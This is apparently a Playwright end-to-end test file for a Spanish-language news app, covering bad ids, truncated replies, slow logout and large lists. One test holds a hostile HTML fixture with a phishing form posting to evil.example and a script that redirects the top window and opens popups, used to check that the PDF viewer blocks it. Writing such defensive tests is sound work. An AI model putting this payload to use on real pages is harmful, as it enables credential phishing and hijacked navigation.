import assert from 'node:assert/strict';
import { describe, it } from 'node:test';

import type { Page } from 'playwright-core';

import { artifactsDir, fillLogin, openApp, SEEDED_READER, SERVICES_URL, signIn, visible, waitFor } from './harness';
import { stackForFile } from './suite';

// Addresses, documents and replies that are not what they claim to be.
const stack = stackForFile({ resetEach: true });

describe('ids that are not what they claim', () => {
  it('a typed address with a refused id asks for nothing and shows not-found with no way to retry', async () => {
    stack.services.clearRequests();
    const { page, context, pageErrors } = await openApp(stack, { path: '/subseccion/0x10' });
    await visible(page, 'section-refused').waitFor({ timeout: 15_000 });
    assert.deepEqual(
      stack.services.requests.filter((r) => r.path.includes('/subsection-content/')).map((r) => r.path),
      [],
    );

    // The reader types another address into the same tab.
    await page.goto(page.url().replace('/subseccion/0x10', '/nota/abc'));
    const error = visible(page, 'nota-error');
    await error.waitFor({ timeout: 15_000 });
    await waitFor(async () => (await error.textContent())?.includes('Contenido no encontrado'), 5000, 'el aviso de nota no encontrada');
    assert.equal(await error.getByRole('button', { name: /reintentar/i }).count(), 0);
    assert.deepEqual(stack.services.requests.filter((r) => r.path.startsWith('/api/1/article/')), []);
    assert.deepEqual(pageErrors, []);
    await context.close();
  });
});

describe('replies cut on the way back', () => {
  it('a profile save the service stored counts as saved though its reply is cut', async () => {
    const { page, context, pageErrors } = await openApp(stack, {
      beforeOpen: (p) =>
        p.route(/\/identity\/ic\/api\/userProfile\/[^/]+\/myaccount$/, async (route) => {
          const reply = await route.fetch();
          const body = await reply.text();
          await route.fulfill({ response: reply, body: body.slice(0, Math.floor(body.length / 2)) });
        }),
    });
    await signIn(page);
    await visible(page, 'account-icon-online').click();
    await page.getByText('Mi Perfil', { exact: true }).locator('visible=true').first().click();
    const form = visible(page, 'cuenta-screen');
    await waitFor(async () => (await form.getByLabel('Primer nombre').inputValue()) === SEEDED_READER.name, 10_000, 'el perfil');
    await form.getByLabel('Apellido').fill('Ortega');
    await form.getByLabel('DNI').fill('8-765-4321');
    await form.getByRole('button', { name: 'Actualizar perfil' }).focus();
    await page.keyboard.press('Enter');
    const alert = page.getByTestId('alert');
    await alert.getByText('Perfil actualizado correctamente').waitFor({ timeout: 10_000 });
    const stored = stack.services.control('POST', 'identity/profile', { email: SEEDED_READER.email }) as { name: string; value: string }[];
    assert.equal(stored.find((a) => a.name === 'last_name')?.value, 'Ortega');
    assert.deepEqual(pageErrors, []);
    await context.close();
  });
});

async function logOut(page: Page) {
  await visible(page, 'account-icon-online').click();
  await visible(page, 'beneficios-screen').waitFor({ timeout: 10_000 });
  await page.getByRole('tab', { name: 'Cerrar Sesión' }).click();
  const alert = page.getByRole('alertdialog', { name: 'Cerrar Sesión' });
  await alert.getByRole('button', { name: 'Sí' }).focus();
  await page.keyboard.press('Enter');
}

describe('identity replies that take their time or look unusual', () => {
  it('a logout whose delete never answers shows the signed-out tabs after about 2 s', async () => {
    const { page, context, pageErrors } = await openApp(stack, {
      // The delete is held unanswered for as long as the test runs.
      beforeOpen: (p) => p.route(/\/identity\/ic\/api\/session\/[^/]+$/, () => new Promise(() => {})),
    });
    await signIn(page);
    await logOut(page);
    const pressed = Date.now();
    await visible(page, 'login-screen').waitFor({ timeout: 4000 });
    assert.ok(Date.now() - pressed < 3500, `the signed-out tabs came after ${Date.now() - pressed} ms`);
    assert.equal(await page.getByText('Cerrando sesión').locator('visible=true').count(), 0);
    assert.deepEqual(pageErrors, []);
    await context.close();
  });

  it('a base64 anonymous key is carried, so the reader signs in again after a logout', async () => {
    const BASE64_KEY = 'c2lk+LTEy/Mw==';
    const { page, context, pageErrors } = await openApp(stack, {
      beforeOpen: (p) =>
        p.route(/\/evolok\/acd\/api\/3\.0\/authorize\/json/, async (route) => {
          const reply = await route.fetch();
          const body = (await reply.json()) as { sessionKeys: { ev_sid: string }; sessionId: string };
          await route.fulfill({ response: reply, json: { ...body, sessionKeys: { ...body.sessionKeys, ev_sid: BASE64_KEY }, sessionId: BASE64_KEY } });
        }),
    });
    await signIn(page);
    await logOut(page);
    await visible(page, 'login-screen').waitFor({ timeout: 10_000 });
    stack.services.clearRequests();
    await fillLogin(page, SEEDED_READER.email, SEEDED_READER.password);
    await visible(page, 'account-icon-online').waitFor({ timeout: 10_000 });
    const sessionCreate = stack.services.requests.find((r) => r.method === 'POST' && r.path === '/identity/ic/api/session');
    assert.ok(String(sessionCreate?.headers.authorization).endsWith(`evolok.api.sessionId=${BASE64_KEY}`));
    assert.deepEqual(pageErrors, []);
    await context.close();
  });
});

/** Gives the seeded reader a last name and a DNI at the identity service, so her card can ask for a code. */
async function completeProfile() {
  const identity = `${SERVICES_URL}/identity/ic/api`;
  const session = await fetch(`${identity}/session`, {
    method: 'POST',
    headers: { Authorization: 'Evolok evolok.api.service=registration evolok.api.sessionId=', 'Content-Type': 'application/json' },
    body: JSON.stringify({
      identifiers: [{ name: 'email_address', value: SEEDED_READER.email }],
      validators: [{ name: 'password', value: SEEDED_READER.password }],
    }),
  });
  const { guid, mainSession } = (await session.json()) as { guid: string; mainSession: { sessionId: string } };
  await fetch(`${identity}/userProfile/${guid}/myaccount`, {
    method: 'PUT',
    headers: { Authorization: `Evolok evolok.api.service=myaccount evolok.api.sessionId=${mainSession.sessionId}`, 'Content-Type': 'application/json' },
    body: JSON.stringify({ attributes: [{ name: 'last_name', value: 'Pérez' }, { name: 'dni', value: '0801199912345' }] }),
  });
}

describe('a membership code of any length', () => {
  it('stays on one line of the card, and "Ocultar código" stays reachable', async () => {
    await completeProfile();
    const { page, context, pageErrors } = await openApp(stack, {
      beforeOpen: (p) => p.route(/\/api\/proxy-token$/, (route) => route.fulfill({ json: { token: 'Q'.repeat(200_000) } })),
    });
    await signIn(page);
    await visible(page, 'tab-Club').click();
    const club = visible(page, 'membership-screen');
    const show = club.getByRole('button', { name: 'Mostrar código' });
    await show.waitFor({ timeout: 10_000 });
    await show.focus();
    await page.keyboard.press('Enter');
    const hide = club.getByRole('button', { name: 'Ocultar código' });
    await hide.waitFor({ timeout: 10_000 });
    const [code, control, viewport] = [await visible(page, 'membership-code').boundingBox(), await hide.boundingBox(), page.viewportSize()];
    assert.ok(code && control && viewport);
    assert.ok(code.height < 60 && code.x + code.width <= viewport.width, `the code takes ${JSON.stringify(code)}`);
    assert.ok(control.x >= 0 && control.x + control.width <= viewport.width && control.y + control.height <= viewport.height);
    await page.screenshot({ path: `${await artifactsDir()}/club-long-code.png` });
    await hide.focus();
    await page.keyboard.press('Enter');
    await show.waitFor({ timeout: 5000 });
    assert.deepEqual(pageErrors, []);
    await context.close();
  });
});

describe('a first page of thousands of items', () => {
  it('the front page draws its 30, asks for their pictures only, and scrolls to its footer', async () => {
    const { page, context, pageErrors } = await openApp(stack, {
      beforeOpen: (p) =>
        p.route(/\/api\/1\/inicio\?offset=0$/, async (route) => {
          const reply = await route.fetch();
          const body = (await reply.json()) as { articles_content: { article_id: string }[]; next: unknown };
          // 2,000 teasers made of the real ones, every one its own article.
          const many = Array.from({ length: 2000 }, (_, i) => ({ ...body.articles_content[i % body.articles_content.length], article_id: String(900000 + i) }));
          await route.fulfill({ response: reply, json: { ...body, articles_content: many } });
        }),
    });
    await visible(page, 'lead-card-900000').waitFor({ timeout: 20_000 });
    // The reader scrolls the whole list with the wheel.
    await page.mouse.move(200, 500);
    for (let i = 0; i < 40; i += 1) await page.mouse.wheel(0, 1500);
    await page.waitForTimeout(500);
    const cards = await page.evaluate(() => document.querySelectorAll('[data-testid^="teaser-card-"], [data-testid^="lead-card-"]').length);
    assert.ok(cards <= 30, `${cards} cards drawn`);
    assert.equal(await page.locator('[data-testid="teaser-card-900030"]').count(), 0);
    const pictures = await page.evaluate(() => (performance.getEntriesByType('resource') as PerformanceResourceTiming[]).filter((e) => e.initiatorType === 'img').length);
    assert.ok(pictures < 100, `${pictures} pictures asked for`);
    assert.ok(stack.services.requests.filter((r) => r.path === '/api/1/inicio' && r.method === 'POST').length === 0, 'no further page');
    assert.deepEqual(pageErrors, []);
    await context.close();
  });
});

describe('a PDF address that answers a page', () => {
  it('an edition whose PDF address answers an HTML page draws nothing of it, and the app stays', async () => {
    const hostile =
      '<html><body><form action="https://evil.example/login"><input name="p"></form>' +
      '<a id="go" href="https://evil.example/" target="_top">Ingresar</a>' +
      '<script>top.location = "https://evil.example/"; window.open("https://evil.example/")</script></body></html>';
    const { page, context, pageErrors, consoleLines } = await openApp(stack, {
      path: '/ediciones',
      beforeOpen: (p) =>
        p.route(/\/media\/pdf\//, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: hostile })),
    });
    const popups: unknown[] = [];
    context.on('page', (opened) => popups.push(opened.url()));
    await visible(page, 'edicion-0').waitFor({ timeout: 15_000 });
    await visible(page, 'edicion-0').focus();
    await page.keyboard.press('Enter');
    const viewer = visible(page, 'detalle-edicion');
    await viewer.waitFor({ timeout: 15_000 });
    await waitFor(() => consoleLines.some((line) => line.includes('Error al mostrar el PDF:')), 10_000, 'el error del visor');
    await page.waitForTimeout(500);
    assert.equal(await viewer.locator('iframe').count(), 0);
    assert.match(page.url(), /^http:\/\/localhost:\d+\/ediciones\/ver/);
    assert.deepEqual(popups, []);
    await viewer.getByText('Cerrar PDF').waitFor();
    assert.deepEqual(pageErrors, []);
    await context.close();
  });
});

describe('an article of a thousand recommendation cards', () => {
  const teaser = (id: string) => ({ article_id: id, type: 'articulo', style: 'normal', section: 'Nacionales', title: `Nota ${id}` });
  for (const [name, answer] of [
    ['each card found', (id: string) => ({ status: 200, json: teaser(id) })],
    ['no card found', () => ({ status: 404, json: { error: 'Not found' } })],
  ] as const) {
    it(`asks only for the cards near the view while the reader does not scroll (${name})`, async () => {
      const asked: string[] = [];
      const { page, context, pageErrors } = await openApp(stack, {
        path: '/nota/100102',
        beforeOpen: async (p) => {
          await p.route(/\/api\/1\/article\/100102$/, async (route) => {
            const reply = await route.fetch();
            const document = (await reply.json()) as { article: { content: { component: unknown[] } } };
            const cards = Array.from({ length: 1000 }, (_, i) => ({ name: 'Article_Text', __text: String(800000 + i) }));
            document.article.content.component.unshift(...cards);
            await route.fulfill({ response: reply, json: document });
          });
          await p.route(/\/api\/1\/related\/8\d{5}$/, async (route) => {
            const id = new URL(route.request().url()).pathname.split('/').pop() ?? '';
            asked.push(id);
            await route.fulfill(answer(id));
          });
        },
      });
      await visible(page, 'nota-screen').waitFor({ timeout: 15_000 });
      await waitFor(() => asked.length > 0, 10_000, 'the first card asked');
      await page.waitForTimeout(3000);
      assert.ok(asked.length <= 20, `${asked.length} cards asked without a scroll`);
      assert.deepEqual(pageErrors, []);
      await context.close();
    });
  }
});
